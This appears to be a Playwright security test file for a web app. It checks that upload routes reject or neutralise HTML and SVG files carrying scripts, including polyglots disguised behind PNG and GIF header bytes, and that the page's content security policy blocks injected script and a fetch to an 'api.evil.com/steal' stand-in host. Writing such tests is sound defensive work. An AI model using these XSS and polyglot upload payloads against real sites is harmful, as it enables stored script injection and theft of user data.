import { signInAnonymously } from './support/anonymous_sign_in';
import { expect, type Page, test } from './support/test';

const UPLOAD_ROUTES = [
  ['icon', '/v1/upload/images/types/icons/'],
  ['post-a-pic', '/v1/upload/images/types/training-images/'],
  ['rating picture', '/v1/upload/images/types/dedo-images/'],
] as const;

/** The address a script that ran would call, and the mark it would leave in the page's storage. */
const RAN = '/__dev/health?upload-ran';
const SCRIPT = `localStorage.setItem('upload-ran', '1'); fetch('${RAN}'); document.title = 'ran';`;

const PAGE = `<!doctype html><html><body><p>hello</p><script>${SCRIPT}</script></body></html>`;
const SVG = `<svg xmlns="http://www.w3.org/2000/svg" onload="${SCRIPT.replaceAll("'", '&apos;')}"><script>${SCRIPT}</script></svg>`;

const PNG_START = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]);

/** Uploads the bytes through one route as a signed-in user; the answer's status and address. */
async function upload(base: string, route: string, token: string, bytes: Buffer, type: string, name: string) {
  const form = new FormData();
  form.append('image', new Blob([new Uint8Array(bytes)], { type }), name);
  const answer = await fetch(`${base}${route}`, {
    method: 'POST',
    headers: { authorization: `Bearer ${token}` },
    body: form,
  });
  const body = (await answer.json()) as { data?: { url?: string } };
  return { status: answer.status, url: body.data?.url ?? null };
}

/** A user signed in through the stand-in's sign-in route, as any client of it can be. */
async function signedInToken(base: string): Promise<string> {
  const snap = await (await fetch(`${base}/__dev/providers/snapchat/login`, { method: 'POST' })).json();
  const login = await fetch(`${base}/v1/login`, {
    method: 'POST',
    headers: {
      'content-type': 'application/json',
      'app-id': 'kwillo-web',
      'app-version': '0.1.0',
      'x-platform': 'android',
      'x-debug-code': '0000000042',
    },
    body: JSON.stringify({
      auth_method: { provider: 'snapchat' },
      provider_user_id: snap.user.externalId,
      provider_token: snap.accessToken,
    }),
  });
  expect(login.status).toBe(200);
  return (await login.json()).payload.access_token;
}

/**
 * Opens the address in the page and says whether a script of it ran: whether it called out, changed
 * the title, or left its mark in the storage of the app's origin.
 */
async function ranWhenOpened(page: Page, base: string, address: string): Promise<boolean> {
  let called = false;
  const onRequest = (request: { url(): string }) => {
    if (request.url().includes('upload-ran')) called = true;
  };
  page.on('request', onRequest);
  const answer = await page.goto(address);
  await page.waitForLoadState('load');
  // A script of the page has run by its load: the title and the mark are set as it runs.
  const title = await page.title();
  page.off('request', onRequest);
  expect(answer?.status()).toBe(200);
  await page.goto(`${base}/__dev/health`);
  const marked = await page.evaluate(() => localStorage.getItem('upload-ran'));
  return called || title === 'ran' || marked !== null;
}

test.describe('uploads a hostile user makes', () => {
  test('a page or an SVG is refused by every upload route, whatever type it is declared as', async ({
    standIn,
  }) => {
    const token = await signedInToken(standIn.url);
    for (const [, route] of UPLOAD_ROUTES) {
      for (const [bytes, type, name] of [
        [PAGE, 'text/html', 'page.html'],
        [SVG, 'image/svg+xml', 'drawing.svg'],
        [PAGE, 'image/png', 'page.png'],
        [SVG, 'image/jpeg', 'drawing.jpg'],
      ] as const) {
        const answer = await upload(standIn.url, route, token, Buffer.from(bytes), type, name);
        expect(answer, `${name} as ${type} through ${route}`).toEqual({ status: 415, url: null });
      }
    }
  });

  test('a page or an SVG behind a picture’s first bytes is taken as that picture and runs nothing when opened', async ({
    page,
    standIn,
  }) => {
    const token = await signedInToken(standIn.url);
    // The probe: the same script served as a page of the app's origin does run.
    await page.route(`${standIn.url}/__probe/page`, (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: PAGE }),
    );
    expect(await ranWhenOpened(page, standIn.url, `${standIn.url}/__probe/page`)).toBe(true);
    await page.evaluate(() => localStorage.removeItem('upload-ran'));

    for (const [label, route] of UPLOAD_ROUTES) {
      for (const [start, content, name] of [
        [PNG_START, PAGE, 'page.html'],
        [Buffer.from('GIF89a'), SVG, 'drawing.svg'],
      ] as const) {
        const bytes = Buffer.concat([start, Buffer.from(content)]);
        const answer = await upload(standIn.url, route, token, bytes, 'text/html', name);
        expect(answer.status, `${name} through the ${label} route`).toBe(200);
        expect(
          await ranWhenOpened(page, standIn.url, answer.url!),
          `${name} through the ${label} route`,
        ).toBe(false);
        const opened = await page.request.get(answer.url!);
        expect(opened.headers()['content-type']).toMatch(/^image\/(png|gif)$/);
        expect(opened.headers()['x-content-type-options']).toBe('nosniff');
        expect(opened.headers()['content-security-policy']).toBe("sandbox; default-src 'none'");
      }
    }
  });
});

test.describe("the app page's content security policy", () => {
  test('lets the app start and sign in, and runs no script put into the page or from another host, and loads no frame, picture or connection of a host the build does not name', async ({
    page,
    context,
  }) => {
    await page.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { policyViolations: string[] }).policyViolations = seen;
      document.addEventListener('securitypolicyviolation', (event) =>
        seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
      );
    });
    const violations = () =>
      page.evaluate(() => (window as unknown as { policyViolations: string[] }).policyViolations);
    await signInAnonymously(page, context, 'en-US');
    expect(await violations()).toEqual([]);

    const outcome = await page.evaluate(async () => {
      const w = window as unknown as { injectedRan?: boolean };
      const inline = document.createElement('script');
      inline.textContent = 'window.injectedRan = true;';
      document.body.append(inline);
      const outside = document.createElement('script');
      outside.src = 'https://scripts.evil.com/x.js';
      document.body.append(outside);
      const frame = document.createElement('iframe');
      frame.src = 'https://frames.evil.com/';
      document.body.append(frame);
      const picture = new Image();
      picture.src = 'https://pictures.evil.com/p.png';
      const fetched = await fetch('https://api.evil.com/steal').then(
        () => 'sent',
        () => 'refused',
      );
      // The record kit still builds its functions from text, which the policy allows alone.
      const built = new Function('return 7')() === 7;
      return { injectedRan: w.injectedRan === true, fetched, built };
    });
    expect(outcome).toEqual({ injectedRan: false, fetched: 'refused', built: true });
    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveCount(1);
    await expect
      .poll(violations)
      .toEqual(
        expect.arrayContaining([
          'script-src-elem inline',
          'script-src-elem https://scripts.evil.com/x.js',
          'frame-src https://frames.evil.com',
          'img-src https://pictures.evil.com/p.png',
          'connect-src https://api.evil.com/steal',
        ]),
      );
  });
});
